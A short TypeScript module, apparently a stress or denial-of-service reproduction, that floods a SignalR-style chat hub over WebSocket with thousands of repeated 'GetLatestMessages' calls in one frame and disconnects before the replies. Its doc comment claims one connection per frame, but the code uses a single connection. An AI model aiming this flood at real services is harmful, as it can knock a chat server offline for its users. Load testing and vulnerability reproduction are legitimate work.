import { once } from 'node:events'
import { setTimeout as wait } from 'node:timers/promises'
import { WebSocket } from 'ws'

const END = '\u001E'
const CALLS_PER_FRAME = 3400

/** Sends frames of thousands of calls to the chat hub, each on a connection of its own, and leaves before the answers. */
export async function floodHub(url: string, token: string) {
  const socket = new WebSocket(`${url.replace('http', 'ws')}/chatHub?token=${token}`)
  await once(socket, 'open')
  socket.send(`{"protocol":"json","version":1}${END}`)
  socket.send(`{"type":1,"target":"GetLatestMessages","invocationId":"1"}${END}`.repeat(CALLS_PER_FRAME))
  await wait(1000)
  socket.terminate()
}
